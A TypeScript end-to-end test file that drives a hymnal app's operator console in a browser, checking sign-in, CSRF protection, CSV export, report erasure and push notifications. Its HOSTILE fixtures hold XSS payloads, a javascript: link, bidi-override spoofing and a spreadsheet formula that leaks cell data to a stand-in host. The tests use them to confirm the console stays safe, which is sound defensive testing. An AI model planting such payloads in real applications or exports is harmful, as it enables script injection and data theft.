/*
 * Drives the operator console in a real browser against a running server, with one group of cases
 * repeated on SQLite and on PostgreSQL. A group's cases share one server and one database and run
 * in order: the first needs a console with no password, the second sets it through the admin tool,
 * and later ones sign in with it and read reports stored earlier. A second group adds a local push
 * service and two phones, and follows one send from the form to delivery and history. The browser
 * and the PostgreSQL cluster are shared by both groups and stopped last.
 */
import { spawn } from 'node:child_process';
import { readFile } from 'node:fs/promises';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { postgresMissing, startPostgres, type TestPostgres } from '../support/postgres.ts';
import { startPushService, testDevice } from '../support/push-service.ts';
import { opensslMissing, selfSignedCertificate, type TestCertificate } from '../support/tls.ts';
import { launchBrowser } from './support/browser.ts';
import { startServer, type RunningServer } from './support/server.ts';
import HYMNS_PT from '../../src/shared/data/hinario-pt.json';
import HYMNS_EN from '../../src/shared/data/hinario-en.json';

/**
 * Two folders above this one; the admin tool is found from here and runs with it as working
 * directory.
 */
const PROJECT = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '..', '..');
const PASSWORD = 'a long console password';

/** `npm run admin -- …` as a script runs it; set-password reads the password from standard input. */
function adminTool(server: RunningServer, databaseUrl: string | undefined, command: 'set-password' | 'reset-sessions', input = ''): Promise<string> {
  // Resolves with what the tool printed, so that cases can check its words; any exit code but 0
  // rejects with the same text, as does death by a signal, where the code is null.
  return new Promise((resolve, reject) => {
    // Runs the tool's TypeScript directly, with the Node binary that runs the tests. DATA_DIR and
    // DATABASE_URL come after the spread, so the tool works on the tested server's store and not
    // on one named in the developer's own environment.
    const child = spawn(process.execPath, ['--import', 'tsx', path.join(PROJECT, 'server/tools/admin.ts'), command], {
      cwd: PROJECT,
      env: { ...process.env, DATA_DIR: server.dataDir, DATABASE_URL: databaseUrl ?? '' },
      stdio: ['pipe', 'pipe', 'pipe'],
    });
    // Standard output and standard error go into one string, so a failure message carries both.
    let output = '';
    child.stdout.on('data', (chunk: Buffer) => (output += chunk));
    child.stderr.on('data', (chunk: Buffer) => (output += chunk));
    child.on('exit', (code) => (code === 0 ? resolve(output) : reject(new Error(`${command} failed: ${output}`))));
    // Ending standard input also tells the tool that no more will come; reset-sessions gets no
    // text at all.
    child.stdin.end(input);
  });
}

/**
 * The newline ends the password as the Enter key would. It needs a started server, whose data
 * folder it writes to.
 */
const setPassword = (server: RunningServer, databaseUrl: string | undefined) => adminTool(server, databaseUrl, 'set-password', `${PASSWORD}\n`);

/**
 * Posts from the test process and not from the page, so no console cookie goes along. The status
 * is left for the caller to check.
 */
async function post(server: RunningServer, route: string, body: unknown): Promise<Response> {
  return fetch(new URL(route, server.url), { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) });
}

const HOSTILE = [
  { email: 'x@example.org', aplicativo: 'Hinos Orvane ', mensagem: '<img src=x onerror="window.__pwned = 1">' },
  { email: 'link@example.org', aplicativo: '<b>bold</b>', mensagem: '<a href="javascript:window.__pwned=2">click me</a>' },
  { email: '\u202Egro.elpmaxe@live', aplicativo: 'Hinos Orvane ', mensagem: 'abc \u202E!detrever\u202C def \u2067isolated\u2069' },
  { email: 'long@example.org', aplicativo: 'Hinos Orvane ', mensagem: `START${'a'.repeat(9_990)}END` },
  { email: 'formula@example.org', aplicativo: '=1+1', mensagem: '=HYPERLINK("http://x.example/?leak="&A1,"open")' },
];

/** A browser page's CSP violations and any request for the hostile image's address. */
async function watched(context: BrowserContext): Promise<{ page: Page; violations: string[]; toX: string[] }> {
  // The hooks below are in place before the page goes anywhere, so the caller must navigate only
  // after this returns.
  const page = await context.newPage();
  const violations: string[] = [];
  const toX: string[] = [];
  // The exposed function runs in the test process, so the collected violations outlive a reload of
  // the page.
  await page.exposeFunction('__violation', (what: string) => violations.push(what));
  // An init script runs in every new document ahead of the page's own scripts, which catches
  // violations during loading too.
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) =>
      (window as unknown as { __violation(what: string): void }).__violation(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
  // The image's "x" is a relative address, so it would be asked for as a path ending in /x;
  // x.example is the host inside the formula.
  page.on('request', (request) => {
    const url = new URL(request.url());
    if (url.pathname.endsWith('/x') || url.hostname === 'x' || url.hostname === 'x.example') toX.push(request.url());
  });
  return { page, violations, toX };
}

/**
 * Returns right after the click without waiting for the outcome, because one case signs in with a
 * wrong password. Callers wait for the element they expect next.
 */
async function signIn(page: Page, server: RunningServer, password = PASSWORD): Promise<void> {
  await page.goto(new URL('admin', server.url).href);
  await page.getByLabel('Password').fill(password);
  await page.getByRole('button', { name: 'Sign in' }).click();
}

/** The same in a Portuguese browser, where the console speaks Portuguese. */
async function signInPortuguese(page: Page, server: RunningServer): Promise<void> {
  // Needs a context with a Portuguese locale; in another one these labels are not found and the
  // step times out.
  await page.goto(new URL('admin', server.url).href);
  await page.getByLabel('Senha').fill(PASSWORD);
  await page.getByRole('button', { name: 'Entrar' }).click();
}

let browser: Browser;
/**
 * Started by whichever group first needs it and then reused; each group creates its own database
 * in it, so their data stay apart.
 */
let cluster: TestPostgres | undefined;
/**
 * Holds the reason PostgreSQL cannot run, or undefined. It is worked out while the module loads
 * because skipIf reads it when the cases are declared, before any hook has run.
 */
const pgSkip = postgresMissing();

beforeAll(async () => {
  browser = await launchBrowser();
});
// Runs after the groups' own teardown, so the servers are down before the cluster they use. The
// optional calls cover a setup that failed halfway.
afterAll(async () => {
  await browser?.close();
  await cluster?.stop();
});

describe.each([
  { store: 'SQLite', skip: undefined as string | undefined },
  { store: 'PostgreSQL', skip: pgSkip },
])('the operator console on $store', ({ store, skip }) => {
  // One server for the whole group: password, reports and audit entries carry over from case to
  // case, so order matters.
  let server: RunningServer;
  let databaseUrl: string | undefined;
  let context: BrowserContext;
  // Also closes pages left open by a case that failed before its own close.
  afterEach(async () => {
    await context?.close();
  });
  beforeEach(async () => {
    // A fresh context has no cookies, so each case signs in anew. The en-GB locale decides both
    // the English labels and the date format that the usage case expects.
    context = await browser.newContext({ locale: 'en-GB', viewport: { width: 1100, height: 900 }, acceptDownloads: true });
  });

  beforeAll(async () => {
    if (skip) return;
    if (store === 'PostgreSQL') {
      // A cluster that is already running is kept; only the database is new.
      cluster ??= await startPostgres();
      databaseUrl = await cluster.createDatabase();
    }
    // Without a databaseUrl the server gets no DATABASE_URL from here, which is the SQLite
    // variant.
    server = await startServer({ env: databaseUrl ? { DATABASE_URL: databaseUrl } : {} });
  });
  afterAll(async () => {
    await server?.stop();
  });

  // Must stay first: once a later case has set the password, the console shows the form instead of
  // this hint.
  it.skipIf(skip)('refuses to sign in while no password is set and says how to set one', async () => {
    const page = await context.newPage();
    const response = await page.goto(new URL('admin', server.url).href);
    // The console page must stay out of caches and search indexes.
    expect(response?.headers()['cache-control']).toBe('no-store');
    expect(response?.headers()['x-robots-tag']).toContain('noindex');
    await expect.poll(() => page.getByText('npm run admin -- set-password').count()).toBe(1);
    expect(await page.getByLabel('Password').count()).toBe(0);
    // Sent from inside the page, as the console itself would. A missing form alone proves little,
    // so the sign-in route must refuse as well, here with 409.
    const refused = await page.evaluate(async () => {
      const r = await fetch('/admin/api/session', {
        method: 'POST',
        headers: { 'Content-Type': 'application/json' },
        body: '{"password":"anything at all"}',
      });
      return r.status;
    });
    expect(refused).toBe(409);
    // The app never holds the console: its service worker lists none of it, its page loads none of it.
    const [worker, shell] = await Promise.all(['sw.js', 'index.html'].map(async (file) => (await fetch(new URL(file, server.url))).text()));
    // Shows that the real worker file arrived; otherwise the negative checks below would also pass
    // on an empty answer.
    expect(worker).toContain('index.html');
    expect(worker).not.toMatch(/admin\//);
    expect(shell).not.toMatch(/admin\//);
    await page.close();
  });

  // Sets the password that all later cases of the group sign in with.
  it.skipIf(skip)('signs in with the password set by the tool, refuses a wrong one, and signs out', async () => {
    expect(await setPassword(server, databaseUrl)).toContain('password is set');
    const page = await context.newPage();
    await signIn(page, server, 'not the password at all');
    await expect.poll(() => page.getByRole('alert').textContent()).toBe('Wrong password.');
    // The form stays open after a refusal, so the second try goes on in the same page.
    await page.getByLabel('Password').fill(PASSWORD);
    await page.getByRole('button', { name: 'Sign in' }).click();
    await page.getByRole('navigation', { name: 'Sections' }).waitFor();
    const cookies = await context.cookies();
    // httpOnly hides the session cookie from page scripts, and the path keeps it off requests to
    // the public routes outside /admin.
    expect(cookies.find((c) => c.name === 'hinos_admin')).toMatchObject({ httpOnly: true, sameSite: 'Strict', path: '/admin' });

    await page.getByRole('button', { name: 'Sign out' }).click();
    await page.getByLabel('Password').waitFor();
    // The reload asks the server again; a sign-out that had only changed the view would bring the
    // sections back here.
    await page.reload();
    await page.getByLabel('Password').waitFor();
    expect(await page.getByRole('navigation', { name: 'Sections' }).count()).toBe(0);

    // Everyone signed out from the server: the next request finds the session gone.
    await page.getByLabel('Password').fill(PASSWORD);
    await page.getByRole('button', { name: 'Sign in' }).click();
    await page.getByRole('navigation', { name: 'Sections' }).waitFor();
    // The count is 1 because the refused attempt opened no session and the first one was ended by
    // signing out.
    expect(await adminTool(server, databaseUrl, 'reset-sessions')).toContain('Signed out 1 session');
    // The open page has not heard of the reset; the click makes it ask the server, which is when
    // it learns that the session is gone.
    await page.getByRole('link', { name: 'Usage' }).click();
    await expect.poll(() => page.getByRole('alert').textContent()).toBe('Your session ended. Sign in again.');
    await page.close();
  });

  it.skipIf(skip)('refuses a change posted without the session token', async () => {
    const page = await context.newPage();
    await signIn(page, server);
    await page.getByRole('navigation', { name: 'Sections' }).waitFor();
    const statuses = await page.evaluate(async () => {
      // The browser adds the session cookie to all three posts, so the token header is the only
      // difference and a 403 can be due to nothing else.
      const send = (headers: Record<string, string>) =>
        fetch('/admin/api/push/sends', {
          method: 'POST',
          headers: { 'Content-Type': 'application/json', ...headers },
          body: '{"title":"T","hymnId":1}',
        }).then((r) => r.status);
      const { csrfToken } = (await (await fetch('/admin/api/session')).json()) as { csrfToken: string };
      // The awaits run in written order, the two refused posts before the accepted one. The 201
      // shows that the body itself was valid.
      return { without: await send({}), wrong: await send({ 'X-CSRF-Token': 'x'.repeat(43) }), with: await send({ 'X-CSRF-Token': csrfToken }) };
    });
    expect(statuses).toEqual({ without: 403, wrong: 403, with: 201 });
    await page.close();
  });

  it.skipIf(skip)('shows hostile reports as plain, readable text; marks one handled across a reload', async () => {
    // Posted one after another without a session, and accepted unchanged: the point is how the
    // console shows them, not whether they are turned away.
    for (const report of HOSTILE) expect((await post(server, 'feedback/relatorio.json', report)).status).toBe(200);
    const { page, violations, toX } = await watched(context);
    await signIn(page, server);
    const list = page.locator('ol.reports');
    await list.getByText('<img src=x onerror="window.__pwned = 1">').waitFor();

    // No element came out of the reports' markup; finding the tags as text shows that they were
    // kept as characters and not dropped.
    expect(await list.locator('img, a, b, script').count()).toBe(0);
    expect(await list.getByText('<a href="javascript:window.__pwned=2">click me</a>').count()).toBe(1);
    // Would be 1 if the image's error handler had run.
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
    const bidi = list.locator('.message', { hasText: 'detrever' });
    // With plaintext the message takes its direction from its own content, and its control
    // characters cannot reorder the text around it.
    expect(await bidi.evaluate((el) => getComputedStyle(el).unicodeBidi)).toBe('plaintext');
    // The locator compares stored order, so it looks for the reversed spelling and not for what
    // the eye reads; bdi confines the effect to the address.
    expect(await list.locator('bdi', { hasText: 'gro.elpmaxe' }).count()).toBe(1);

    // The long one is cut until opened, and never wider than the page.
    const long = list.locator('li', { hasText: 'long@example.org' });
    // END closes the long message, so it can be found only when the whole text is shown.
    expect(await long.getByText(/END$/).count()).toBe(0);
    await long.getByRole('button', { name: 'Show all' }).click();
    await long.getByText(/END$/).waitFor();
    // A word of 9,990 letters without a break would push the page wider than the window unless it
    // is made to wrap.
    expect(await page.evaluate(() => document.documentElement.scrollWidth <= window.innerWidth)).toBe(true);

    // Text is matched as a substring, and of the five addresses only the first contains "x@".
    const first = list.locator('li', { hasText: 'x@example.org' });
    await first.getByRole('checkbox', { name: 'Handled' }).check();
    await expect.poll(() => first.getAttribute('class')).toContain('handled');
    // Drops all state held in the page, so the tick has to come back from the server. The unticked
    // second report shows that only one was marked.
    await page.reload();
    await list.getByText('<img src=x onerror="window.__pwned = 1">').waitFor();
    expect(await list.locator('li', { hasText: 'x@example.org' }).getByRole('checkbox', { name: 'Handled' }).isChecked()).toBe(true);
    expect(await list.locator('li', { hasText: 'link@example.org' }).getByRole('checkbox', { name: 'Handled' }).isChecked()).toBe(false);

    await page.getByLabel('Show').selectOption('open');
    await page.getByRole('button', { name: 'Search' }).click();
    // Five reports less the handled one leaves 4.
    await expect.poll(() => list.locator('li').count()).toBe(HOSTILE.length - 1);

    // Widens the filter again, so that the search runs over handled reports too. The upper-case
    // query must find lower-case text.
    await page.getByLabel('Show').selectOption('all');
    await page.getByLabel('Search e-mail, message and app').fill('JAVASCRIPT:');
    await page.getByRole('button', { name: 'Search' }).click();
    await expect.poll(() => list.locator('li').allTextContents()).toEqual([expect.stringContaining('link@example.org')]);

    // Checked at the end, so both lists cover the first load, the reload and the searches.
    expect(toX).toEqual([]);
    expect(violations).toEqual([]);
    await page.close();
  });

  // Exports the reports stored by the case before, still the only ones in this database.
  it.skipIf(skip)('exports CSV with every formula cell made plain text', async () => {
    const page = await context.newPage();
    await signIn(page, server);
    await page.locator('ol.reports li').first().waitFor();
    // The wait for the download starts before the click; the other way round, a quick download
    // could be missed.
    const [download] = await Promise.all([page.waitForEvent('download'), page.getByRole('link', { name: 'Export CSV' }).click()]);
    // Removes a leading byte order mark, which would otherwise stick to the first column name.
    const csv = (await readFile((await download.path())!, 'utf8')).replace(/^\uFEFF/, '');
    expect(csv.split('\r\n')[0]).toBe('received_at,email,app,message,handled_at');
    // The apostrophe in front makes a spreadsheet take the cell as text, and quotes inside a value
    // are doubled: ("open") becomes (""open"").
    expect(csv).toContain(`"'=1+1","'=HYPERLINK(""http://x.example/?leak=""&A1,""open"")"`);
    // No cell of the file starts a formula.
    const cells = csv.match(/(?<=^|,)"(?:[^"]|"")*"/gm) ?? [];
    // The pattern takes quoted cells at a line start or after a comma and reads doubled quotes as
    // part of the cell. The header is unquoted and not counted, so 5 reports of 5 columns give 25.
    // Without this count, the next check would pass on no match at all.
    expect(cells.length).toBe(HOSTILE.length * 5);
    expect(cells.filter((cell) => /^"[=+\-@]/.test(cell))).toEqual([]);
    await page.close();
  });

  it.skipIf(skip)("erases one person's report on request and writes the audit list in the console's language", async () => {
    expect(
      (await post(server, 'feedback/relatorio.json', { email: 'pedido@example.org', aplicativo: 'Hinos Orvane ', mensagem: 'Apaguem meus dados' }))
        .status,
    ).toBe(200);
    // The prepared context is English, so this case opens a Portuguese one and closes it itself.
    const pt = await browser.newContext({ locale: 'pt-BR', viewport: { width: 1100, height: 900 } });
    const page = await pt.newPage();
    await signInPortuguese(page, server);
    await page.getByRole('link', { name: 'Privacidade' }).click();
    await page.getByLabel('Endereço de e-mail').fill('pedido@example.org');
    await page.getByRole('button', { name: 'Procurar' }).click();
    await page.getByText('1 relato deste endereço.').waitFor();
    await page.getByRole('button', { name: 'Apagar estes relatos' }).click();
    // Erasing takes two steps: the first button only brings up this question, the second one
    // carries it out.
    await page.getByText('Apagar 1 relato para sempre? Isto não pode ser desfeito.').waitFor();
    await page.getByRole('button', { name: 'Apagar para sempre' }).click();
    await page.getByText('1 relato apagado.').waitFor();

    const rows = page.locator('table.audit tbody tr');
    // The newest entry stands on top. Polled because the list is refreshed after the erasure
    // message.
    await expect.poll(() => rows.first().locator('td').nth(1).textContent()).toBe('Relatos apagados a pedido');
    expect(await rows.first().locator('td').nth(2).textContent()).toBe('Relatos de p…@e… apagados a pedido: 1.');
    // This entry stems from the admin tool, a separate process, in an earlier case; it too is
    // worded in the language of whoever reads it.
    expect(await rows.filter({ hasText: 'Senha definida' }).locator('td').nth(2).textContent()).toBe(
      'A senha foi definida; todas as sessões foram encerradas.',
    );
    await pt.close();
  });

  it.skipIf(skip)('works from the keyboard alone, with the focus always in sight', async () => {
    const page = await context.newPage();
    await page.goto(new URL('admin', server.url).href);
    // The field gets the focus without a click; polled because the form is drawn by script after
    // loading.
    await expect.poll(() => page.evaluate(() => document.activeElement?.id)).toBe('password');
    await page.keyboard.type(PASSWORD);
    await page.keyboard.press('Enter');
    await page.getByRole('navigation', { name: 'Sections' }).waitFor();
    // Reads the focused element afresh at each call, with the outline the browser really computes
    // for it.
    const focused = () =>
      page.evaluate(() => {
        const el = document.activeElement as HTMLElement;
        const style = getComputedStyle(el);
        return { text: el.textContent?.trim() ?? '', outline: style.outlineStyle, width: parseFloat(style.outlineWidth) };
      });
    // Stops as soon as Usage has the focus. The limit of ten keeps a focus that never gets there
    // from looping forever; the next check then fails.
    for (let i = 0; i < 10 && (await focused()).text !== 'Usage'; i += 1) await page.keyboard.press('Tab');
    expect(await focused()).toMatchObject({ text: 'Usage', outline: 'solid' });
    expect((await focused()).width).toBeGreaterThanOrEqual(2);
    await page.keyboard.press('Enter');
    await page.getByRole('heading', { name: 'Usage', level: 2 }).waitFor();
    await page.getByLabel('Last 30 days').focus();
    // In a radio group an arrow key moves the focus and the choice together.
    await page.keyboard.press('ArrowRight');
    expect(await page.getByLabel('Last 90 days').isChecked()).toBe(true);
    await page.close();
  });

  it.skipIf(skip)('draws the usage charts with tables that hold the seeded counts', async () => {
    // The figures below follow from this list: 5 + 3 = 8 Portuguese views, 2 English ones, 1
    // download, 1 playlist, 2 favourites added and 1 removed. Change both together.
    const events = [
      ...Array.from({ length: 5 }, () => ({ name: 'view_hymn_detail', params: { hymnId: 12 }, lang: 'pt' })),
      ...Array.from({ length: 3 }, () => ({ name: 'view_hymn_detail', params: { hymnId: 7 }, lang: 'pt' })),
      ...Array.from({ length: 2 }, () => ({ name: 'view_hymn_detail', params: { hymnId: 3 }, lang: 'en' })),
      { name: 'download_hymn_audio', params: { hymnId: 12 }, lang: 'pt' },
      { name: 'start_favorite_random_playlist', lang: 'pt' },
      { name: 'add_favorite', params: { hymnId: 12 }, lang: 'pt' },
      { name: 'add_favorite', params: { hymnId: 7 }, lang: 'pt' },
      { name: 'remove_favorite', params: { hymnId: 7 }, lang: 'pt' },
    ];
    expect((await post(server, 'events', { events })).status).toBe(200);
    const { page, violations } = await watched(context);
    await signIn(page, server);
    await page.getByRole('link', { name: 'Usage' }).click();

    const views = page.getByRole('figure', { name: 'Hymn views per day' });
    await views.locator('canvas').waitFor();
    // Each day as the console's language and region write it (an en-GB browser here), its ISO date behind it.
    const today = new Intl.DateTimeFormat('en-GB', { dateStyle: 'medium', timeZone: 'UTC' }).format(new Date());
    // The first row is the current day, the one on which all seeded events fall.
    const row = async (figure: typeof views) =>
      (await figure.locator('.table-box tbody tr').first().locator('th, td').allTextContents()).map((s) => s.trim());
    expect(await row(views)).toEqual([today, '8', '2', '0']);
    expect(await views.locator('.table-box tbody tr').first().locator('time').getAttribute('datetime')).toBe(new Date().toISOString().slice(0, 10));
    expect(await row(page.getByRole('figure', { name: 'Downloads per day' }))).toEqual([today, '1']);
    expect(await row(page.getByRole('figure', { name: 'Playlists started per day' }))).toEqual([today, '1', '0', '0', '0']);
    // Additions and removals are counted apart: 2 and 1, not a net 1.
    expect(await row(page.getByRole('figure', { name: 'Favourites per day' }))).toEqual([today, '2', '1']);

    const topPt = page.getByRole('table', { name: 'Most viewed hymns · Portuguese' });
    const topRows = await topPt.locator('tbody tr').evaluateAll((rows) => rows.map((r) => [...r.children].map((c) => c.textContent!.trim())));
    // Most viewed first. Hymn n sits at index n - 1 of the hymnal, so hymn 12 is entry 11. Hymn 3
    // is missing because its views were English.
    expect(topRows).toEqual([
      ['12', HYMNS_PT[11].titulo, '5'],
      ['7', HYMNS_PT[6].titulo, '3'],
    ]);
    expect(await page.getByRole('table', { name: 'Most viewed hymns · English' }).getByRole('rowheader').allTextContents()).toEqual([
      HYMNS_EN[2].titulo,
    ]);

    await page.getByLabel('Last 90 days').check();
    // A longer period adds no events, so the totals stay 8, 2 and 0; polled while the table is
    // redrawn.
    await expect.poll(() => views.locator('.table-box tfoot td').allTextContents()).toEqual(['8', '2', '0']);
    expect(violations).toEqual([]);
    await page.close();
  });
});

describe.each([
  { store: 'SQLite', pg: false },
  { store: 'PostgreSQL', pg: true },
])('a push from the console on $store', ({ pg }) => {
  let certificate: TestCertificate;
  let server: RunningServer;
  let service: Awaited<ReturnType<typeof startPushService>>;
  const device = testDevice('console-phone');
  // Its subscription is accepted like the other, but the push service will answer that it no
  // longer exists.
  const gone = testDevice('gone-phone');
  // Known only once the hook has awaited the OpenSSL check, too late for skipIf; the case
  // therefore reads it when it runs.
  let skip: string | undefined;

  beforeAll(async () => {
    skip = (await opensslMissing()) ?? (pg ? pgSkip : undefined);
    if (skip) return;
    let databaseUrl: string | undefined;
    if (pg) {
      cluster ??= await startPostgres();
      databaseUrl = await cluster.createDatabase();
    }
    // The order matters: the push service presents this certificate, and Node reads
    // NODE_EXTRA_CA_CERTS once at start, so the file must exist before the server is launched.
    certificate = await selfSignedCertificate();
    // 410 means the subscription is gone for good, 201 that the message was accepted.
    service = await startPushService(certificate, [device, gone], (id) => (id === 'gone-phone' ? 410 : 201));
    server = await startServer({
      env: { NODE_EXTRA_CA_CERTS: certificate.certFile, PUSH_ALLOWED_HOSTS: '127.0.0.1', ...(databaseUrl ? { DATABASE_URL: databaseUrl } : {}) },
    });
    // The service's port is known only after it has started, so the phones' endpoints are formed
    // here.
    for (const phone of [device, gone]) {
      expect((await post(server, 'push/subscriptions', phone.subscription(`https://127.0.0.1:${service.port}`))).status).toBe(201);
    }
    await setPassword(server, databaseUrl);
  });
  afterAll(async () => {
    await server?.stop();
    await service?.close();
    await certificate?.remove();
  });

  it('previews the hymn, confirms, and shows the progress reach its end, also after a reload', async (ctx) => {
    // Ends the case at once, so nothing below runs without a server.
    if (skip) ctx.skip();
    const context = await browser.newContext({ locale: 'pt-BR', viewport: { width: 390, height: 844 } });
    const page = await context.newPage();
    await signInPortuguese(page, server);
    await page.getByRole('link', { name: 'Notificações' }).click();

    await page.getByLabel('Título').fill('Hino do dia');
    await page.getByLabel('Texto').fill('Cantemos juntos');
    await page.getByLabel('Número do hino').fill('25');
    await page.getByLabel('Celulares', { exact: true }).selectOption('pt');
    // Hymn 25 is entry 24 of the hymnal.
    await page.getByText(`Abre (Português): ${HYMNS_PT[24].titulo}`).waitFor();
    await page.getByText('Chegará a 2 celulares.').waitFor();
    await page.getByRole('button', { name: 'Revisar' }).click();
    await page.getByRole('button', { name: 'Enviar para 2 celulares' }).click();

    // One phone answered 201 and counts as sent, the other 410 and counts as discarded, not
    // failed.
    await page.getByText('enviadas 1 · descartadas 1 · falhas 0 de 2').waitFor();
    // Discarded phones count as done, so the bar reaches 2 of 2.
    expect(await page.locator('progress').evaluate((el: HTMLProgressElement) => [el.value, el.max])).toEqual([2, 2]);
    const delivered = service.deliveries.filter((d) => d.deviceId === 'console-phone');
    // Exactly one delivery: the message was not repeated to the phone that accepted it.
    expect(delivered).toHaveLength(1);
    expect(JSON.parse(delivered[0].payload!)).toEqual({ title: 'Hino do dia', body: 'Cantemos juntos', data: { hymnId: 25 } });

    await page.reload();
    await page.getByRole('link', { name: 'Notificações' }).click();
    const history = page.getByRole('region', { name: 'Notificações enviadas' });
    await expect
      .poll(async () => (await history.locator('tbody tr').first().locator('th, td').allTextContents()).slice(1))
      .toEqual(['Hino do dia', '25', 'Português', '2', '1', '1', '0', 'Concluído']);
    // One phone fewer than before: the 410 also removed that subscription.
    await page.getByText('Chegará a 1 celular.').waitFor();
    await context.close();
  });
});
